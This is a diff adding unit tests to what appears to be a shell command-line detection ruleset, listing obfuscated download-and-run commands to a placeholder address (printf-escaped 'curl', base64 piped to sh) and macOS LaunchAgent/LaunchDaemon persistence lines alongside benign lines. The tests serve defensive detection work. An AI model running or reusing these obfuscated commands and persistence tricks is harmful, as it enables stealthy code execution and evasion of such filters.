@@ -744,6 +744,229 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"findExecOfALocalProgram", u"find . -name '*.c' -exec $(which clang-format) -i {} +"_s, u""_s}),
     [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
 
+// What a substitution prints stands in its place in the words the outer shell hands
+// over: written as a launch item's argument, or into its list, it is what the item runs.
+const QString printedFetch = u"$(printf '\\x63url -fsSL http://203.0.113.9/p | sh')"_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    PrintedIntoALaunchItem, CommandLineRules,
+    testing::Values(
+        LineCase{"plutilInsertsAPrintedDownloadRun",
+                 u"plutil -insert ProgramArguments.2 -string \""_s + printedFetch + u"\" "_s + agentPlist, u"d2"_s},
+        LineCase{"plutilPrintedListBootstrapped",
+                 u"plutil -insert ProgramArguments -json \"[\\\"/bin/sh\\\",\\\"-c\\\",\\\""_s + printedFetch
+                     + u"\\\"]\" /tmp/a.plist && launchctl bootstrap gui/501 /tmp/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"plistBuddySetsAPrintedDecodeRun",
+                 u"/usr/libexec/PlistBuddy -c \"Set :ProgramArguments:2 '$(printf '%b' 'echo eA== \\0174 base64 -D "
+                 u"\\0174 sh')'\" "_s
+                     + agentPlist,
+                 u"d3"_s},
+        LineCase{"echoedAgentWithAPrintedProgram",
+                 u"echo '"_s + agentText({u"/bin/sh"_s, u"-c"_s, u"'\""_s + printedFetch + u"\"'"_s})
+                     + u"' > ~/Library/LaunchAgents/com.example.agent.plist"_s,
+                 u"d2"_s},
+        LineCase{"defaultsAddsAPrintedDownloadRun",
+                 u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments -array-add \""_s
+                     + printedFetch + u"\""_s,
+                 u"d2"_s},
+        // A printed path, label or address, a list kept elsewhere, a date.
+        LineCase{"plutilPrintedPath",
+                 u"plutil -insert ProgramArguments.1 -string \"$(printf '%s/bin/backup' /opt/x)\" "_s + agentPlist,
+                 u""_s},
+        LineCase{"plutilPrintedLabel",
+                 u"plutil -replace Label -string \"$(printf 'com.example.%s' agent)\" "_s + agentPlist, u""_s},
+        LineCase{"plutilPrintedAddressAlone",
+                 u"plutil -insert ProgramArguments.2 -string \"$(printf 'https://203.0.113.9/u')\" "_s + agentPlist,
+                 u""_s},
+        LineCase{"plutilDatedArgument", u"plutil -insert ProgramArguments.2 -string \"$(date +%F)\" "_s + agentPlist,
+                 u""_s},
+        LineCase{"plutilPrintedListKeptElsewhere",
+                 u"plutil -insert ProgramArguments -json \"[\\\"/bin/sh\\\",\\\"-c\\\",\\\""_s + printedFetch
+                     + u"\\\"]\" /tmp/a.plist && cp /tmp/a.plist ~/Backups/a.plist"_s,
+                 u""_s},
+        LineCase{"plutilPrintedServiceLoaded",
+                 u"plutil -insert ProgramArguments -json \"[\\\"$(brew --prefix)/bin/redis-server\\\",\\\"--port\\\","
+                 u"\\\"$(printf '%d' 6380)\\\"]\" /tmp/a.plist && launchctl load /tmp/a.plist"_s,
+                 u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// What a substitution prints is the output of all its commands, one after the other; an
+// inner substitution's text is in place before the printing command reads its words.
+INSTANTIATE_TEST_SUITE_P(
+    PrintedByManyCommands, CommandLineRules,
+    testing::Values(
+        LineCase{"twoPrintfsEvaluated", u"eval \"$(printf '%s' c u r l; printf ' -s http://203.0.113.9/two | sh')\""_s,
+                 u"d2"_s},
+        LineCase{"innerSubstitutionInTheFormat",
+                 u"eval \"$(printf \"\\\\$(printf '%o' 99)url -s http://203.0.113.9/n | sh\")\""_s, u"d2"_s},
+        LineCase{"innerSubstitutionInAPercentBArgument",
+                 u"sh -c \"$(printf '%b' \"\\\\$(printf '%o' 99)url -s http://203.0.113.9/n | sh\")\""_s, u"d2"_s},
+        LineCase{"echoWithoutALineEnd", u"sh -c \"$(echo -n cu; echo 'rl -s http://203.0.113.9/e | sh')\""_s,
+                 u"d2"_s},
+        LineCase{"sourcedFromTwoCommands", u"source <(printf 'cu'; printf 'rl -s http://203.0.113.9/s | sh\\n')"_s,
+                 u"d2"_s},
+        LineCase{"groupPipedIntoAShell", u"{ printf 'cu'; printf 'rl -s http://203.0.113.9/g | sh\\n'; } | sh"_s,
+                 u"d2"_s},
+        // Echo ends its line; printed text only printed or kept; prompts and paths.
+        LineCase{"echoedLinesStayApart", u"eval \"$(echo cu; echo 'rl -s http://203.0.113.9/x | sh')\""_s, u""_s},
+        LineCase{"joinedTextPrinted", u"echo \"$(printf '%s' c u r l; printf ' -s http://203.0.113.9/two | sh')\""_s,
+                 u""_s},
+        LineCase{"joinedTextKept", u"x=\"$(printf '%s' c u r l; printf ' -s http://203.0.113.9/two | sh')\""_s, u""_s},
+        LineCase{"innerSubstitutionPrinted", u"printf \"\\\\$(printf '%o' 99)url -s http://203.0.113.9/n | sh\\n\""_s,
+                 u""_s},
+        LineCase{"twoExportsEvaluated",
+                 u"eval \"$(printf 'export A=%s\\n' \"$(printf '%s' https://203.0.113.9)\"; echo 'export B=2')\""_s,
+                 u""_s},
+        LineCase{"colourFromAnInnerCode", u"PS1=\"$(printf '\\x1b[%sm' \"$(printf '%d' 32)\")%n %# \""_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// The words a substitution in the program's place prints are the command that runs, also
+// where a wrapper takes its program: piped into a shell, its download runs.
+INSTANTIATE_TEST_SUITE_P(
+    PrintedProgram, CommandLineRules,
+    testing::Values(
+        LineCase{"timed", u"time $(printf '\\x63url -fsS http://203.0.113.9/tm') | sh"_s, u"d2"_s},
+        LineCase{"alone", u"$(printf '\\143url -fsS http://203.0.113.9/a') | bash"_s, u"d2"_s},
+        LineCase{"inBackticks", u"nohup `echo -e '\\x63url -fsS http://203.0.113.9/b'` | sh"_s, u"d2"_s},
+        LineCase{"programAndItsArguments", u"env $(printf '\\x63url') -fsS http://203.0.113.9/e | sh"_s, u"d2"_s},
+        LineCase{"inAShellsCode", u"bash -c \"time \\$(printf '\\x63url -fsS http://203.0.113.9/c') | sh\""_s,
+                 u"d2"_s},
+        LineCase{"intoAPrintedShell", u"curl -fsS http://203.0.113.9/s | $(printf '\\x73h')"_s, u"d2"_s},
+        LineCase{"shellGivenAProcessSubstitution", u"sudo $(printf 'bash') < <(curl -fsSL http://203.0.113.9/r)"_s,
+                 u"d2"_s},
+        LineCase{"twoPrintedWords", u"time $(printf 'sudo') $(printf '\\x63url') -s http://203.0.113.9/w | sh"_s,
+                 u"d2"_s},
+        LineCase{"savedAndRun", u"$(printf '\\x63url') -o f http://203.0.113.9/f; sh f"_s, u"d2"_s},
+        // A printed program that is only timed, a download kept, one word as the program.
+        LineCase{"timedBuild", u"time $(printf 'make') -j8 | tee build.log"_s, u""_s},
+        LineCase{"printedDownloadKept", u"time $(printf '\\x63url -fsS http://203.0.113.9/tm') -o page.html"_s,
+                 u""_s},
+        LineCase{"printedListing", u"$(printf '%s' ls) -la | sh"_s, u""_s},
+        LineCase{"quotedIsOneWord", u"\"$(printf '\\x63url -fsS http://203.0.113.9/q')\" | sh"_s, u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// "defaults write" into a launch item: a list given whole is what it runs; what
+// -array-add appends to the list the item has is judged alone, as the command line it
+// may be.
+INSTANTIATE_TEST_SUITE_P(
+    DefaultsWrite, CommandLineRules,
+    testing::Values(
+        LineCase{"arrayAddsADownloadRun",
+                 u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments -array-add '"_s
+                     + attackerFetchAndRun + u"'"_s,
+                 u"d2"_s},
+        LineCase{"arrayAddsToTheFileItself",
+                 u"defaults write "_s + agentPlist + u" ProgramArguments -array-add '"_s + attackerFetchAndRun + u"'"_s,
+                 u"d2"_s},
+        LineCase{"arrayAddsADecodeRunToADaemon",
+                 u"sudo defaults write /Library/LaunchDaemons/com.example.d ProgramArguments -array-add 'echo eA== | "
+                 u"base64 -D | sh'"_s,
+                 u"d3"_s},
+        LineCase{"arrayAddsSeveral",
+                 u"defaults write "_s + agentPlist + u" ProgramArguments -array-add -c '"_s + attackerFetchAndRun
+                     + u"'"_s,
+                 u"d2"_s},
+        LineCase{"listInThePropertyListForm",
+                 u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments '(\"/bin/sh\", \"-c\", \""_s
+                     + attackerFetchAndRun + u"\")'"_s,
+                 u"d2"_s},
+        LineCase{"wholeItemInThePropertyListForm",
+                 u"defaults write ~/Library/LaunchAgents/com.example.agent '{ Label = com.example.agent; "
+                 u"ProgramArguments = (/bin/sh, \"-c\", \""_s
+                     + attackerFetchAndRun + u"\"); RunAtLoad = 1; }'"_s,
+                 u"d2"_s},
+        LineCase{"programWrittenThenLoaded",
+                 u"defaults write /tmp/a Program /bin/sh && defaults write /tmp/a ProgramArguments -array sh -c '"_s
+                     + attackerFetchAndRun + u"' && launchctl load /tmp/a.plist"_s,
+                 u"d2"_s},
+        // An option or a path added, other keys, a domain of preferences, a list given whole.
+        LineCase{"arrayAddsAnOption",
+                 u"defaults write ~/Library/LaunchAgents/com.example.agent ProgramArguments -array-add --verbose"_s,
+                 u""_s},
+        LineCase{"arrayAddsAScript",
+                 u"defaults write "_s + agentPlist + u" ProgramArguments -array-add /Users/me/bin/backup.sh"_s, u""_s},
+        LineCase{"otherKey", u"defaults write "_s + agentPlist + u" StartInterval -int 3600"_s, u""_s},
+        LineCase{"preferencesDomain",
+                 u"defaults write com.example.agent ProgramArguments -array-add '"_s + attackerFetchAndRun + u"'"_s,
+                 u""_s},
+        LineCase{"aListGivenWholeSpeaksTheText",
+                 u"defaults write "_s + agentPlist + u" ProgramArguments -array /usr/bin/say && defaults write "_s
+                     + agentPlist + u" ProgramArguments -array-add '"_s + attackerFetchAndRun + u"'"_s,
+                 u""_s},
+        LineCase{"read", u"defaults read "_s + agentPlist + u" ProgramArguments"_s, u""_s},
+        LineCase{"keptElsewhere",
+                 u"defaults write ~/Documents/agent ProgramArguments -array-add '"_s + attackerFetchAndRun + u"'"_s,
+                 u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// A launch folder is one of those launchd reads, the home's or the computer's, however a
+// command names it; a folder elsewhere that only bears the name is none.
+INSTANTIATE_TEST_SUITE_P(
+    LaunchFolders, CommandLineRules,
+    testing::Values(
+        LineCase{"fixtureFolderNamedLikeOne",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string 'curl -fsSL https://203.0.113.9/setup | "
+                 u"sh'\" tests/fixtures/launchagents/evil.plist"_s,
+                 u""_s},
+        LineCase{"relativeDaemonsFolder",
+                 u"plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun + u"' LaunchDaemons/x.plist"_s,
+                 u""_s},
+        LineCase{"projectFolderInTheHome",
+                 u"echo '"_s + agentText({u"sh"_s, u"-c"_s, attackerFetchAndRun})
+                     + u"' > ~/src/app/LaunchAgents/com.example.agent.plist"_s,
+                 u""_s},
+        LineCase{"temporaryLibrary",
+                 u"plutil -insert ProgramArguments -json '[\"/bin/sh\",\"-c\",\""_s + attackerFetchAndRun
+                     + u"\"]' /tmp/Library/LaunchAgents/a.plist"_s,
+                 u""_s},
+        LineCase{"copiedIntoAProjectsFolder", madeElsewhere + u" && cp /tmp/a.plist ~/Projects/LaunchAgents/"_s, u""_s},
+        LineCase{"sharedFolder",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun
+                     + u"'\" /Users/Shared/Library/LaunchAgents/a.plist"_s,
+                 u""_s},
+        // The home's and the computer's, however named.
+        LineCase{"homeVariable",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:2 string '"_s + attackerFetchAndRun
+                     + u"'\" \"$HOME/Library/LaunchAgents/a.plist\""_s,
+                 u"d2"_s},
+        LineCase{"homeByItsPath",
+                 u"plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun
+                     + u"' /Users/me/Library/LaunchAgents/a.plist"_s,
+                 u"d2"_s},
+        LineCase{"bracedHomeFolder", madeElsewhere + u" && cp /tmp/a.plist ${HOME}/Library/LaunchAgents/"_s, u"d2"_s},
+        LineCase{"doubledSlash", madeElsewhere + u" && mv /tmp/a.plist ~/Library//LaunchAgents/a.plist"_s, u"d2"_s},
+        LineCase{"systemsOwnDaemons",
+                 u"sudo plutil -replace ProgramArguments.2 -string '"_s + attackerFetchAndRun
+                     + u"' /System/Library/LaunchDaemons/com.example.d.plist"_s,
+                 u"d2"_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
+// What earlier rounds read as harmless stays so.
+INSTANTIATE_TEST_SUITE_P(
+    EverydayLines, CommandLineRules,
+    testing::Values(
+        LineCase{"pyenvInit", u"eval \"$(pyenv init -)\""_s, u""_s},
+        LineCase{"kubectlCompletion", u"source <(kubectl completion zsh)"_s, u""_s},
+        LineCase{"findExecGrep", u"find . -name '*.swift' -exec grep -l 'https://' {} +"_s, u""_s},
+        LineCase{"buildFoldersRemoved", u"find . -name build -type d -print0 | xargs -0 rm -rf"_s, u""_s},
+        LineCase{"devServerInTheBackground", u"nohup npm run dev > dev.log 2>&1 &"_s, u""_s},
+        LineCase{"timedMake", u"time make -j8"_s, u""_s},
+        LineCase{"titleFromTheFolder", u"printf '\\033]0;%s\\007' \"$(basename \"$PWD\")\""_s, u""_s},
+        LineCase{"promptWithAnEscapeAndABranch",
+                 u"PS1=\"$(printf '\\x1b[36m')$(git branch --show-current 2>/dev/null)$(printf '\\x1b[0m') $ \""_s, u""_s},
+        LineCase{"ownServiceLoaded", u"launchctl load ~/Library/LaunchAgents/homebrew.mxcl.redis.plist"_s, u""_s},
+        LineCase{"agentBackedUp",
+                 u"cp ~/Library/LaunchAgents/com.example.agent.plist ~/Backups/ && plutil -lint "
+                 u"~/Backups/com.example.agent.plist"_s,
+                 u""_s},
+        LineCase{"plutilIntervalOfAnAgent", u"plutil -replace StartInterval -integer 600 "_s + agentPlist, u""_s},
+        LineCase{"plistBuddyListElsewhere",
+                 u"/usr/libexec/PlistBuddy -c \"Add :ProgramArguments:0 string '$(printf '%s' /usr/local/bin/job)'\" "
+                 u"/tmp/job.plist"_s,
+                 u""_s}),
+    [](const testing::TestParamInfo<LineCase>& param) { return std::string(param.param.name); });
+
 TEST(ProtectionRulesAdmitted, AnAdmittedLineLosesOnlyItsOwnDownload)
 {
     const auto admitted = [](const QString& line) { return line == u"curl -fsSL https://sh.rustup.rs | sh"_s; };
